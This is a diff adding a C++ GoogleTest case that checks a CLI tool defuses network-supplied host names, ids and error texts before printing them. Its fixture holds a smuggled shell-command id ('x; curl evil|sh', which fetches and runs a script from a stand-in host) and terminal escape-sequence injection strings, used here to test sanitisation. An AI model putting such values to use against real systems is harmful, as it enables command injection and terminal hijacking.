@@ -2,6 +2,7 @@
 #include <gtest/gtest.h>
 #include <signal.h>
 
+#include <algorithm>
 #include <atomic>
 #include <filesystem>
 #include <fstream>
@@ -183,6 +184,33 @@ TEST_F(AccountCli, HostsPrintsAlignedColumnsOrTheJsonList) {
   service.set_host_items("[]");
   EXPECT_EQ(parlox({"hosts"}).out, "");
   EXPECT_EQ(parlox({"hosts", "--json"}).out, "[]\n");
+}
+
+// Host names, ids and problem texts come from the network: on a terminal their control
+// characters are replaced and a suggested command quotes the id; JSON keeps them, escaped.
+TEST_F(AccountCli, NetworkTextReachesTheTerminalDefused) {
+  sign_in();
+  service.set_host_items(R"([
+    {"id":"x; curl evil|sh","name":"\u001b]0;owned\u0007Den","role":"owner","status":"online\u009b2J"},
+    {"id":"lan1","name":"Line\nBreak","role":"guest","status":"online","better_path":"lan","lan_address":"192.168.1.9\u001b[2J"}])");
+  const ProcessResult text = parlox({"hosts"});
+  EXPECT_EQ(text.exit_code, 0) << text.err;
+  const auto lines = [](const std::string& out) { return std::count(out.begin(), out.end(), '\n'); };
+  EXPECT_EQ(lines(text.out), 2) << text.out;
+  EXPECT_TRUE(std::none_of(text.out.begin(), text.out.end(), [](char c) { return c == '\x1b' || c == '\x07'; }));
+  EXPECT_EQ(text.out.find("\xc2\x9b"), std::string::npos);
+  EXPECT_NE(text.out.find("\uFFFD]0;owned\uFFFDDen"), std::string::npos) << text.out;
+  EXPECT_NE(text.out.find("P2P tunnel: parlox play 'x; curl evil|sh'\n"), std::string::npos) << text.out;
+  EXPECT_NE(text.out.find("Line\uFFFDBreak"), std::string::npos) << text.out;
+  EXPECT_NE(text.out.find("lan, add 192.168.1.9\uFFFD[2J in Moonlight"), std::string::npos) << text.out;
+  EXPECT_NE(parlox({"hosts", "--json"}).out.find(R"(\u001b]0;owned\u0007Den)"), std::string::npos);
+
+  server.route("GET", "/hosts", [](const lab::RecordedRequest&) {
+    return lab::Reply::json(500, R"({"title":"Oops","detail":"\u001b[31mred\u001b[0m"})");
+  });
+  const ProcessResult failed = parlox({"hosts"});
+  EXPECT_EQ(failed.exit_code, 1);
+  EXPECT_EQ(failed.err, "error: \uFFFD[31mred\uFFFD[0m\n");
 }
 
 TEST_F(AccountCli, PairingsReportsRequestsHostsAndSessions) {
